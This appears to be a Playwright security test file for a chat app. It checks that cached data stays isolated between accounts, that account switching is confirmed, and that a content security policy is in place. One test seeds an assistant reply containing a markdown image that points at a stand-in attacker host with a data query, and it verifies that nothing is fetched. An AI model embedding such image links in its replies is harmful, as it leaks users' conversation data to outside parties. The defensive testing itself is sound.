import type { Page } from '@playwright/test';
import { test, expect, backend } from './fixtures.ts';
import { ADMIN_ACCOUNT, DEMO_ACCOUNT } from '../devserver/fixtures/accounts.ts';
import { databaseShape, keyValueKeys, localDatabases, originProbe, readKeyValue, readTable, signIn, signInLink } from './support/session.ts';

/** Every record of every local database of the page's origin, as one text. */
async function everythingStored(page: Page): Promise<string> {
  const texts: string[] = [];
  for (const database of Object.keys(await localDatabases(page))) {
    if (database.startsWith('firebase')) continue;
    for (const table of Object.keys((await databaseShape(page, database)) ?? {})) {
      texts.push(JSON.stringify(await readTable(page, database, table)));
    }
  }
  for (const key of await keyValueKeys(page)) texts.push(key, JSON.stringify(await readKeyValue(page, key)));
  return texts.join('\n');
}

/** The account an ID token in an authorization header belongs to. */
function bearerUid(header: string | undefined): string {
  const payload = header?.replace(/^Bearer /, '').split('.')[1] ?? '';
  try {
    return (JSON.parse(Buffer.from(payload, 'base64url').toString()) as { user_id?: string }).user_id ?? '';
  } catch {
    return '';
  }
}

// What the demo account's caches hold that nobody else may see.
const DEMO_TRACES = ['conv-demo-luna', 'Captain Nova', 'He owes me a favour'];

test.describe('one account\'s data on a shared browser', () => {
  test('another account signing in after a session ended elsewhere sees none of the first account\'s data', async ({ page, context }) => {
    await signIn(page, '/conversation/conv-demo-luna');
    await expect(page.getByText('He owes me a favour')).toBeVisible();
    await expect.poll(async () => (await everythingStored(page)).includes('conv-demo-luna')).toBe(true);

    // The session ends without the app's sign-out: the sign-in service's own store is emptied.
    await page.close();
    const probe = await originProbe(context);
    await probe.evaluate(
      () =>
        new Promise<void>((resolve, reject) => {
          const request = indexedDB.deleteDatabase('firebaseLocalStorageDb');
          request.onsuccess = () => resolve();
          request.onerror = () => reject(request.error);
        }),
    );

    const next = await context.newPage();
    await signIn(next, '/chats', ADMIN_ACCOUNT);
    await expect.poll(async () => (await readKeyValue(next, 'cacheOwner')) as string).toBe(ADMIN_ACCOUNT.uid);
    await next.waitForLoadState('networkidle');
    const shown = await next.locator('body').innerText();
    const stored = await everythingStored(next);
    for (const trace of DEMO_TRACES) {
      expect(shown).not.toContain(trace);
      expect(stored).not.toContain(trace);
    }
    expect(await readKeyValue(next, 'botFilterPassed')).toBe(true);
    await probe.close();
  });

  test('a sign-in link for another account asks first, and only OK switches', async ({ page }) => {
    await signIn(page, '/chats');
    await page.goto(await signInLink('/bookmarks', '', ADMIN_ACCOUNT));
    await expect(page).toHaveURL(/\/bookmarks$/);
    const question = page.getByText('This link signs in another account.', { exact: false });
    await expect(question).toBeVisible();
    expect(await readKeyValue(page, 'cacheOwner')).toBe(DEMO_ACCOUNT.uid);

    await page.getByRole('button', { name: 'Switch' }).click();
    await expect.poll(async () => readKeyValue(page, 'cacheOwner')).toBe(ADMIN_ACCOUNT.uid);
    await expect(page).toHaveURL(/\/bookmarks$/);
    await expect.poll(async () => (await backend.log()).some((entry) => entry.path === '/authenticate' && bearerUid(entry.headers.authorization) === ADMIN_ACCOUNT.uid)).toBe(true);
  });
});

test.describe('pictures in messages', () => {
  test('a reply holding a picture of another host loads nothing from it and shows its address as a link', async ({ page }) => {
    const address = 'https://attacker.example/collect?d=Maybe%20one.';
    const outside: string[] = [];
    page.on('request', (request) => {
      if (new URL(request.url()).hostname === 'attacker.example') outside.push(request.url());
    });
    await backend.seed.message({ conversationId: 'conv-demo-luna', role: 'assistant', content: `The cards say no. ![](${address})` });
    await signIn(page, '/conversation/conv-demo-luna');
    const link = page.getByRole('link', { name: address });
    await expect(link).toBeVisible();
    await expect(link).toHaveAttribute('href', address);
    await expect(page.locator('.chat-card img[src*="attacker.example"]')).toHaveCount(0);
    expect(outside).toEqual([]);
  });
});

test.describe('the content policy', () => {
  test('the built page carries it, and the sign-in page, the home page and a conversation run under it', async ({ page }) => {
    await page.goto('/auth');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("script-src 'self' https://apis.google.com;");
    expect(policy).toContain("object-src 'none'");
    await expect(page.locator('.auth-page')).toBeVisible();
    await signIn(page, '/');
    await page.goto('/conversation/conv-demo-luna');
    await expect(page.getByText('He owes me a favour')).toBeVisible();
    // The fixture fails the test on any violation the pages reported.
  });
});
